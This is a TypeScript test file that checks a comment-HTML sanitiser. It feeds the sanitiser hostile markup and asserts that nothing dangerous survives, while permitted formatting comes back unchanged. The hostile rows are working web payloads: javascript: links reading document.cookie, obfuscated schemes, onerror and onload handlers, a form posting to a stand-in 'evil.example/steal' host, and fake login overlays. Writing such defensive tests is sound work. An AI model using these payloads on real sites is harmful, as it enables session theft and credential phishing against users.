/*
 * Sends hostile and ordinary markup through sanitizeCommentHtml and judges what is left. Hostile
 * rows are parsed again and searched with a selector that must match nothing, while permitted
 * markup must come back as the identical string. A further group holds the node form of the
 * sanitiser to the same result as its text form. The tests need a DOM, both for the sanitiser and
 * for reading its output.
 */
import { describe, expect, it } from 'vitest';
import { sanitizeCommentHtml } from './commentHtml';

/**
 * Parses the sanitised text a second time, so the assertions see the elements a browser builds
 * from it, not just the characters. The box is never attached to the page.
 */
function parse(html: string): HTMLElement {
  const box = document.createElement('div');
  box.innerHTML = sanitizeCommentHtml(html);
  return box;
}

// each payload left something behind that could act on the page or cover it
const HOSTILE: [string, string, string][] = [
  ['a form posting elsewhere', '<form action="https://evil.example/steal" method="post"><button>Go</button></form>', 'form, button, [action]'],
  ['a password field', '<p>Session ended <input type="password" name="pw" placeholder="Password"></p>', 'input'],
  ['a screen-covering box', '<div style="position:fixed;inset:0;z-index:99999;background:#fff">Log in again</div>', '[style*="position"], [style*="z-index"], div'],
  ['a screen-covering span', '<span style="position: fixed; top: 0; left: 0; width: 100vw; height: 100vh">x</span>', '[style]'],
  ['an outside url() background', '<p style="background-image:url(https://evil.example/t.png); color: red">x</p>', '[style*="url"]'],
  ['url() hidden in a colour', '<p style="background-color: url(https://evil.example/t.png)">x</p>', '[style]'],
  ['an escaped url()', '<p style="background:\\75rl(https://evil.example/t.png)">x</p>', '[style]'],
  ['an open dialog', '<dialog open><p>Your account is locked</p></dialog>', 'dialog'],
  ['the app\'s own page classes', '<p class="ion-page my-html rvl-overlay ql-align-center">x</p>', '.ion-page, .my-html, .rvl-overlay'],
  ['an id to target', '<p id="app">x</p>', '[id]'],
  ['a javascript: link', '<a href="javascript:alert(document.cookie)">tap</a>', '[href]'],
  ['a javascript: link with hidden spacing', '<a href="java&#x09;script:alert(1)">tap</a>', '[href]'],
  ['a data: link', '<a href="data:text/html,<script>alert(1)</script>">tap</a>', '[href]'],
  ['an onerror image', '<img src="x" onerror="alert(1)">', '[onerror], [src]'],
  ['a javascript: image', '<img src="javascript:alert(1)">', '[src]'],
  ['a style sheet', '<style>body{display:none}</style><p>x</p>', 'style'],
  ['a frame', '<iframe src="https://evil.example"></iframe>', 'iframe'],
  ['an svg with a handler', '<svg onload="alert(1)"><a xlink:href="javascript:alert(1)">x</a></svg>', 'svg, [onload]'],
  ['data attributes', '<span data-action="logout">x</span>', '[data-action]'],
  ['a sticker url of a script', '<span class="ql-sticker" url="javascript:alert(1)">x</span>', '[url]'],
  ['an image sized past any page or below nothing', '<img src="https://cdn.ravelund.com/a.png" width="99999" height="-80">', '[width], [height]'],
];

// Some rows only turn hostile once parsed. The entity in "java&#x09;script:" becomes a tab, which
// withoutSpace removes before the scheme is read, so the link is refused as "javascript". In the
// last row 99999 exceeds the bound of 9999 and "-80" fails because a length may carry no sign.
describe('comment HTML keeps only what a comment can hold', () => {
  it.each(HOSTILE)('%s', (_name, payload, leftover) => {
    const box = parse(payload);
    // The selector is a comma list, so a single match of any alternative fails the row. Elements
    // outside the tag list are named themselves (div, dialog); for permitted elements only the
    // attribute is named, since the p or span may stay.
    expect(box.querySelectorAll(leftover)).toHaveLength(0);
    // This reads the whole serialised result, kept text included, so a payload whose visible text
    // held a word such as "position" would fail here even with its markup removed.
    expect(box.innerHTML).not.toMatch(/javascript:|url\(|position|onerror|onload/i);
  });

  // the purified nodes a use changes further are what the text would say, in a document of their own
  it.each([...HOSTILE, ['a kept comment', '<p class="ql-align-center" style="color: red">a <a href="https://x.example/">link</a> <img src="https://x.example/a.png" width="20"></p>', '']])('%s, as nodes', (_name, payload) => {
    const body = sanitizeCommentHtml.body(payload);
    // Nodes owned by the live document could begin loading their pictures before the caller has
    // finished changing them.
    expect(body.ownerDocument).not.toBe(document);
    // Both forms must agree on markup that survives as well as on markup that goes, which is why a
    // kept comment is added to the hostile rows.
    expect(body.innerHTML).toBe(sanitizeCommentHtml(payload));
  });

  // These rows must already be in the form the sanitiser writes. cleanStyle rebuilds each
  // declaration as "name: value" and joins them with "; ", so "color:red" would come back as
  // "color: red" and fail the comparison though nothing was lost.
  it.each([
    ['formatting', '<p><strong>b</strong><b>b</b><em>i</em><i>i</i><u>u</u><s>s</s><strike>s</strike><del>d</del><code>c</code></p><pre>p</pre><blockquote>q</blockquote><ol><li>1</li></ol><ul><li>2</li></ul><p>a<br>b</p>'],
    ['a web link', '<a href="https://apps.ravelund.com/x">x</a>'],
    ['an app link', '<a href="ravelund-app:///PageGameForum?fid=12">x</a>'],
    ['mail and phone links', '<a href="mailto:a@b.com">m</a><a href="tel:+861234">t</a>'],
    ['an image', '<img src="https://cdn.ravelund.com/a.png" alt="a" width="120" height="80">'],
    ['the sticker span with its url', '<span class="ql-sticker" contenteditable="false" url="https://cdn.ravelund.com/s/1.png"></span>'],
    ['colour and alignment', '<p class="ql-align-center" style="text-align: center; color: rgb(230, 0, 0); background-color: #ff0">x</p>'],
  ])('keeps %s', (_name, html) => {
    expect(sanitizeCommentHtml(html)).toBe(html);
  });

  it('keeps the allowed part of a mixed class and style', () => {
    // Class and style are filtered piece by piece, not refused whole: of the two classes only the
    // "ql-" one passes, and of the three declarations position and top are dropped by name.
    const p = parse('<p class="ion-page ql-indent-1" style="position:fixed; color: red; top:0">x</p>').firstElementChild!;
    expect(p.getAttribute('class')).toBe('ql-indent-1');
    expect(p.getAttribute('style')).toBe('color: red');
  });

  // Neither dialog nor form is on the tag list, yet their children move up in their place; the two
  // texts then meet without a space.
  it('keeps the text of what it removes', () => {
    expect(parse('<dialog open><p>kept</p></dialog><form><b>too</b></form>').textContent).toBe('kepttoo');
  });
});
